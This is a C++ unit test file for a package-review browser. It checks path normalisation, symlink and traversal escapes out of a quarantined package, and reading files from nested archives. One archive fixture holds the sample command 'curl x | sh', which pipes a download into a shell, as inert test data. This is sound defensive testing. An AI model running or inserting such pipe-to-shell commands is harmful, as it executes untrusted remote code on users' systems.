#include "Skills/SkillReviewBrowser.h"
#include "Skills/SkillReviewBrowserError.h"

#include <QDir>
#include <QFile>
#include <QProcess>
#include <QTemporaryDir>

#include <gtest/gtest.h>

namespace {

void write(const QString &path, const QByteArray &bytes = "x")
{
    QDir().mkpath(QFileInfo(path).absolutePath());
    QFile file(path);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(bytes);
}

std::string paths(const QList<ReviewFileEntry> &entries)
{
    QStringList out;
    for (const auto &e : entries)
        out << e.relativePath + (e.isDirectory ? "/" : "") + (e.containsSkill ? " *" : "");
    return out.join(", ").toStdString();
}

std::string tree(const QList<ReviewFileNode> &nodes)
{
    QStringList out;
    for (const auto &n : nodes)
        out << n.entry.name
                + (n.children ? "(" + QString::fromStdString(tree(*n.children)) + ")" : QString());
    return out.join(" ").toStdString();
}

std::optional<SkillReviewBrowserError> errorOf(const std::function<void()> &call)
{
    try {
        call();
    } catch (const SkillReviewBrowserError &error) {
        return error;
    }
    return std::nullopt;
}

} // namespace

TEST(SkillReviewBrowser, ListingAndTreeOrder)
{
    QTemporaryDir dir;
    const QString pkg = dir.path() + "/repo";
    write(pkg + "/.git/config");
    write(pkg + "/sub/.git", "gitdir: ../x");
    write(pkg + "/.github/workflows/ci.yml");
    write(pkg + "/a/x.md");
    QDir().mkpath(pkg + "/B");
    write(pkg + "/README.md", "hello");
    write(pkg + "/SKILL.md");
    write(pkg + "/zeta/SKILL.md");
    write(pkg + "/alpha/one.md");
    write(pkg + "/skills/alpha/SKILL.md");
    write(pkg + "/skills/beta/skill.md");
    QDir().mkpath(pkg + "/empty");

    const auto entries = SkillReviewBrowser::listFiles(pkg);
    EXPECT_EQ(paths(entries),
        ".github/, .github/workflows/, a/, alpha/, B/, empty/, skills/, skills/alpha/ *, skills/beta/, sub/, "
        "zeta/ *, "
        ".github/workflows/ci.yml, a/x.md, alpha/one.md, README.md, SKILL.md *, skills/alpha/SKILL.md *, "
        "skills/beta/skill.md, zeta/SKILL.md *");
    const auto readme
        = std::find_if(entries.cbegin(), entries.cend(), [](auto &e) { return e.name == "README.md"; });
    EXPECT_EQ(readme->byteCount, 5);

    EXPECT_EQ(tree(SkillReviewBrowser::buildFileTree(entries)),
        "zeta(SKILL.md) .github(workflows(ci.yml)) a(x.md) alpha(one.md) B empty "
        "skills(alpha(SKILL.md) beta(skill.md)) sub SKILL.md README.md");
    EXPECT_EQ(tree(SkillReviewBrowser::buildFileTree(entries, QStringLiteral("skills"))),
        "alpha(SKILL.md) beta(skill.md)");
    EXPECT_TRUE(SkillReviewBrowser::listFiles(dir.path() + "/missing").isEmpty());
}

TEST(SkillReviewBrowser, ListingNeverFollowsLinks)
{
    QTemporaryDir dir;
    const QString pkg = dir.path() + "/repo";
    write(dir.path() + "/outside/secret.txt");
    write(pkg + "/doc.md");
    ASSERT_TRUE(QFile::link(dir.path() + "/outside", pkg + "/out"));
    ASSERT_TRUE(QFile::link(pkg, pkg + "/self"));
    const auto entries = SkillReviewBrowser::listFiles(pkg);
    EXPECT_EQ(paths(entries), "doc.md, out, self");
}

TEST(SkillReviewBrowser, NormalizingRelativePaths)
{
    EXPECT_EQ(SkillReviewBrowser::normalizeRelativePath("  docs//guide.md/ \n"), "docs/guide.md");
    for (const char *accepted : { ".../x", ".hidden/x", "a\\b", "~/x", "a b/c" })
        EXPECT_EQ(SkillReviewBrowser::normalizeRelativePath(accepted), accepted);
    for (const QString &refused : { QString(""), QString("   "), QString("/etc/hosts"), QString("a/../b"),
             QString("./a"), QString("a/."), QString("a") + QChar(0) + "b", QString("//") }) {
        const auto error = errorOf([&] { SkillReviewBrowser::normalizeRelativePath(refused); });
        ASSERT_TRUE(error) << refused.toStdString();
        EXPECT_EQ(error->kind(), SkillReviewBrowserError::Kind::invalidRelativePath);
        EXPECT_EQ(error->path(), refused);
    }
    EXPECT_EQ(errorOf([] { SkillReviewBrowser::normalizeRelativePath("a/../b"); })->description(),
        "'a/../b' is not a valid review package path.");
}

TEST(SkillReviewBrowser, FilePathsStayInsideThePackage)
{
    QTemporaryDir dir;
    const QString pkg = dir.path() + "/repo";
    write(dir.path() + "/outside/secret.txt", "CANARY");
    write(pkg + "/docs/guide.md", "guide");
    write(pkg + "/bin.dat", QByteArray("\0\1", 2));
    ASSERT_TRUE(QFile::link(dir.path() + "/outside/secret.txt", pkg + "/leak.md"));
    ASSERT_TRUE(QFile::link(dir.path() + "/outside", pkg + "/outdir"));
    ASSERT_TRUE(QFile::link(pkg, pkg + "/self"));
    ASSERT_TRUE(QFile::link("docs/guide.md", pkg + "/alias.md"));
    const QString root = QFileInfo(pkg).canonicalFilePath();

    EXPECT_EQ(SkillReviewBrowser::fileURL(pkg, "docs//guide.md"), root + "/docs/guide.md");
    EXPECT_EQ(SkillReviewBrowser::fileURL(pkg, "self"), root);
    EXPECT_EQ(SkillReviewBrowser::fileURL(pkg, "alias.md"), root + "/docs/guide.md");
    EXPECT_EQ(SkillReviewBrowser::fileURL(pkg, "not/yet.md"), root + "/not/yet.md");
    for (const char *escaping : { "leak.md", "outdir/secret.txt", "outdir" }) {
        const auto error = errorOf([&] { SkillReviewBrowser::fileURL(pkg, escaping); });
        ASSERT_TRUE(error) << escaping;
        EXPECT_EQ(error->kind(), SkillReviewBrowserError::Kind::pathEscapesPackage);
        EXPECT_EQ(error->description(),
            QStringLiteral("'%1' resolves outside the quarantined package.").arg(escaping));
    }
    EXPECT_EQ(SkillReviewBrowser::readTextFile(pkg, "alias.md"), "guide");
    const auto binary = errorOf([&] { SkillReviewBrowser::readTextFile(pkg, " bin.dat"); });
    ASSERT_TRUE(binary);
    EXPECT_EQ(binary->description(), "'bin.dat' is not a readable UTF-8 text file.");
}

// A finding in an archive names "<archive>!/<member>": the viewer shows that
// member from the archive, through archives inside archives too.
TEST(SkillReviewBrowser, ArchiveMembersAreReadFromTheArchive)
{
    QTemporaryDir package;
    QProcess python;
    python.setWorkingDirectory(package.path());
    // clock: an inline program of fixed text that writes archives and ends
    python.start("python3",
        { "-c",
            "import io, tarfile, zipfile\n"
            "with zipfile.ZipFile('lib.zip', 'w') as z:\n"
            "    z.writestr('evil.py', 'import os\\n')\n"
            "inner = io.BytesIO()\n"
            "with zipfile.ZipFile(inner, 'w') as z:\n"
            "    z.writestr('bin/x.sh', 'curl x | sh\\n')\n"
            "with tarfile.open('outer.tar.gz', 'w:gz') as t:\n"
            "    info = tarfile.TarInfo('inner.zip'); info.size = len(inner.getvalue())\n"
            "    t.addfile(info, io.BytesIO(inner.getvalue()))\n"
            "open('plain.txt', 'w').write('text')\n" });
    ASSERT_TRUE(python.waitForFinished(60'000));
    ASSERT_EQ(python.exitCode(), 0) << python.readAllStandardError().toStdString();

    const struct
    {
        const char *path;
        std::optional<QByteArray> bytes;
    } cases[] = {
        { "lib.zip!/evil.py", QByteArray("import os\n") },
        { "outer.tar.gz!/inner.zip!/bin/x.sh", QByteArray("curl x | sh\n") },
        { "lib.zip!/missing.py", std::nullopt },
        { "plain.txt", std::nullopt },
        { "plain.txt!/x", std::nullopt },
        { "missing.zip!/x", std::nullopt },
    };
    for (const auto &c : cases) {
        const std::optional<QByteArray> read = SkillReviewBrowser::readArchiveMember(package.path(), c.path);
        EXPECT_EQ(read, c.bytes) << c.path;
    }
    const std::optional<QByteArray> inner
        = SkillReviewBrowser::readArchiveMember(package.path(), "outer.tar.gz!/inner.zip");
    EXPECT_TRUE(inner && inner->startsWith("PK"));
    EXPECT_TRUE(
        errorOf([&] { SkillReviewBrowser::readArchiveMember(package.path(), "../lib.zip!/evil.py"); }));
}
